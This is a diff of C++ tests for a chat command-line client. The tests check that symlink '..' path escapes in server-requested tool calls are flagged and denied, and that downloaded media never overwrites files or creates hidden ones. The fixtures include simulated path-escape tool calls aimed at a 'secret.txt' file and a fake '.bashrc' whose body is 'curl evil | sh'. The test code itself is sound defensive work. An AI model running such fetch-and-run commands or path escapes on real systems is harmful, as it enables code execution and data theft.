@@ -13,6 +13,7 @@
 
 #include <re2/re2.h>
 
+#include "base/filepath.h"
 #include "base/files.h"
 #include "base/osenv.h"
 #include "characterscli/helpers.h"
@@ -205,6 +206,83 @@ TEST(chat_Approval, QuestionsAndAnswers) {
   }
 }
 
+// A link in the workspace leading to outside/deep/dir: "link/../x" is
+// where the kernel opens it, outside/deep/x, and counts as outside, so even
+// under --auto-approve with no one to answer, nothing is read from there or
+// written there. Approved, the access reaches exactly the file named in the
+// question. A link that stays inside asks nothing.
+TEST(chat_Workspace, LinkDotDotPathsAreJudgedWhereTheKernelOpensThem) {
+  vux::base::TempDir outside("vux-chat-out-*");
+  const std::string deep = vux::base::filepath::EvalSymlinks(outside.path()) + "/deep";
+  vux::base::MkdirAll(deep + "/dir", 0755);
+  vux::base::WriteFile(deep + "/secret.txt", "TOPSECRET", 0600);
+  const char* calls = R"({"response":"","requires_local_execution":true,"client_tool_calls":[
+    {"name":"read_file","id":"r","args":{"path":"link/../secret.txt"}},
+    {"name":"write_file","id":"w","args":{"path":"link/../escaped.txt","content":"planted"}},
+    {"name":"local_generate_image","id":"g","args":{"prompt":"p","path":"link/../img.png",
+                                                    "reference_images":["link/../secret.png"]}}]})";
+  auto responses = [](ChatEnv& e) {
+    std::vector<Doc> out;
+    std::vector<Doc> reqs = e.Requests();
+    for (const Doc& part : reqs.back()["chat_history"][2]["parts"]) out.push_back(part["functionResponse"]["response"]);
+    return out;
+  };
+
+  {
+    ChatEnv e;
+    ASSERT_EQ(::symlink((deep + "/dir").c_str(), e.Path("link").c_str()), 0);
+    vux::base::WriteFile(e.Path("secret.txt"), "inside", 0644);  // where a lexical ".." would point
+    e.script->Add(calls);
+    BlackBoxResult r = e.Chat({"c1", "go", "--auto-approve"});
+    ASSERT_EQ(r.exit_code, 0) << r.err;
+    for (const std::string& q :
+         {"[vux] WARNING: 'read_file' targets " + deep + "/secret.txt, which is OUTSIDE the current workspace.",
+          "[vux] WARNING: 'write_file' targets " + deep + "/escaped.txt, which is OUTSIDE the current workspace.",
+          "[vux] WARNING: 'local_generate_image' targets " + deep + "/img.png, which is OUTSIDE the current workspace."}) {
+      EXPECT_NE(r.err.find(q), std::string::npos) << q << "\n" << r.err;
+    }
+    for (const Doc& resp : responses(e)) EXPECT_EQ(resp, J(R"({"error":"User denied execution"})"));
+    for (const auto& req : e.p.RequestsTo("POST", "/api/ai-characters/c1/chat")) {
+      EXPECT_EQ(req.body.find("TOPSECRET"), std::string::npos);
+      EXPECT_EQ(req.body.find("inside"), std::string::npos);
+    }
+    EXPECT_FALSE(vux::base::Exists(deep + "/escaped.txt"));
+    EXPECT_FALSE(vux::base::Exists(e.Path("escaped.txt")));
+  }
+  {
+    // Approved: the file of the question, none other.
+    ChatEnv e;
+    ASSERT_EQ(::symlink((deep + "/dir").c_str(), e.Path("link").c_str()), 0);
+    e.script->Add(R"({"response":"","requires_local_execution":true,"client_tool_calls":[
+      {"name":"read_file","id":"r","args":{"path":"link/../secret.txt"}},
+      {"name":"write_file","id":"w","args":{"path":"link/../escaped.txt","content":"approved"}}]})");
+    BlackBoxResult r = e.Chat({"c1", "go", "--auto-approve"}, "y\ny\n");
+    ASSERT_EQ(r.exit_code, 0) << r.err;
+    std::vector<Doc> resp = responses(e);
+    ASSERT_EQ(resp.size(), 2u) << r.err;
+    EXPECT_EQ(resp[0]["content"], "TOPSECRET");
+    EXPECT_EQ(resp[1]["success"], true) << resp[1].dump();
+    EXPECT_EQ(vux::base::ReadFile(deep + "/escaped.txt"), "approved");
+  }
+  {
+    // A link that stays inside: no question under --auto-approve.
+    ChatEnv e;
+    vux::base::MkdirAll(e.Path("sub/inner"), 0755);
+    ASSERT_EQ(::symlink("sub/inner", e.Path("in").c_str()), 0);
+    vux::base::WriteFile(e.Path("sub/notes.txt"), "notes", 0644);
+    e.script->Add(R"({"response":"","requires_local_execution":true,"client_tool_calls":[
+      {"name":"read_file","id":"r","args":{"path":"in/../notes.txt"}},
+      {"name":"write_file","id":"w","args":{"path":"in/../copy.txt","content":"c"}}]})");
+    BlackBoxResult r = e.Chat({"c1", "go", "--auto-approve"});
+    ASSERT_EQ(r.exit_code, 0) << r.err;
+    EXPECT_EQ(r.err.find("[y/N]"), std::string::npos) << r.err;
+    std::vector<Doc> resp = responses(e);
+    ASSERT_EQ(resp.size(), 2u) << r.err;
+    EXPECT_EQ(resp[0]["content"], "notes");
+    EXPECT_EQ(vux::base::ReadFile(e.Path("sub/copy.txt")), "c");
+  }
+}
+
 TEST(chat_Interactive, LinesErrorsAndSave) {
   ChatEnv e;
   e.script->Add(R"({"response":"one","is_safe":true})");
@@ -265,7 +343,10 @@ TEST(chat_RenderHTML, PositionsNamesAndPlantedLinks) {
   r = e.Chat({"c1", "draw", "--render-html-output", "open.html", "--render-html-open"}, "",
              {{"PATH", e.Path("bin") + ":" + vux::base::Getenv("PATH")}});
   ASSERT_EQ(r.exit_code, 0) << r.err;
-  for (int i = 0; i < 100 && !vux::base::Exists(e.Path("opened")); i++) ::usleep(50000);
+  // The opener runs on its own: its line may be half written when the file
+  // appears.
+  auto opened = [&] { return vux::base::Exists(e.Path("opened")) && vux::base::ReadFile(e.Path("opened")).ends_with("\n"); };
+  for (int i = 0; i < 100 && !opened(); i++) ::usleep(50000);
   EXPECT_EQ(vux::base::ReadFile(e.Path("opened")), "open.html\n");
 
   // Without the flag: one file per distinct HTML in TMPDIR.
@@ -305,6 +386,41 @@ TEST(chat_Media, OnlyPlatformPathsAreDownloaded) {
   EXPECT_EQ(e.p.RequestsTo("GET", "/media/").size(), 1u);
   // Exactly the entries in the directory: no temp file left behind.
   EXPECT_EQ(std::distance(std::filesystem::directory_iterator(e.Path("dl")), std::filesystem::directory_iterator()), 1);
+}
+
+// A name from the platform never replaces a file (the next free name is
+// taken), never makes a hidden file, and a body past the limit leaves
+// nothing behind.
+TEST(chat_Media, NamesFromThePlatformReplaceNothing) {
+  ChatEnv e;
+  e.p.Server().On("GET", "/m/.bashrc", vux::testsupport::Reply{200, {}, "curl evil | sh"});
+  e.p.Server().On("GET", "/m/a.png", vux::testsupport::Reply{200, {}, "NEWPNG"});
+  e.p.Server().On("GET", "/m/big.bin", vux::testsupport::Reply{200, {}, std::string(1000, 'b')});
+  vux::base::WriteFile(e.Path(".bashrc"), "mine", 0644);
+  vux::base::WriteFile(e.Path("a.png"), "OLDPNG", 0644);
+  const char* reply = R"({"response":"pics","media_urls":[
+    {"type":"file","url":"/m/.bashrc"},
+    {"type":"image","url":"/m/a.png"},
+    {"type":"file","url":"/m/big.bin"}]})";
+  e.script->Add(reply);
+  e.script->Add(reply);
+  BlackBoxResult r = e.Chat({"c1", "show", "--download-media"}, "", {{"VUX_TEST_CHAT_MEDIA_MAX_BYTES", "100"}});
+  ASSERT_EQ(r.exit_code, 0) << r.err;
+  r = e.Chat({"c1", "again", "--download-media"}, "", {{"VUX_TEST_CHAT_MEDIA_MAX_BYTES", "100"}});
+  ASSERT_EQ(r.exit_code, 0) << r.err;
+  EXPECT_EQ(vux::base::ReadFile(e.Path(".bashrc")), "mine");
+  EXPECT_EQ(vux::base::ReadFile(e.Path("bashrc")), "curl evil | sh");
+  EXPECT_EQ(vux::base::ReadFile(e.Path("bashrc_1")), "curl evil | sh");
+  EXPECT_EQ(vux::base::ReadFile(e.Path("a.png")), "OLDPNG");
+  EXPECT_EQ(vux::base::ReadFile(e.Path("a_1.png")), "NEWPNG");
+  EXPECT_EQ(vux::base::ReadFile(e.Path("a_2.png")), "NEWPNG");
+  EXPECT_NE(r.err.find("[vux] downloaded media to a_2.png\n"), std::string::npos) << r.err;
+  EXPECT_NE(r.err.find("[vux] failed to download /m/big.bin: the body is larger than 100 bytes\n"), std::string::npos)
+      << r.err;
+  EXPECT_FALSE(vux::base::Exists(e.Path("big.bin")));
+  for (const auto& entry : std::filesystem::directory_iterator(e.box.Home())) {
+    EXPECT_EQ(entry.path().filename().string().find(".vux-"), std::string::npos) << entry.path();
+  }
 }
 
 // A user at a terminal: the approval questions and the conversation lines
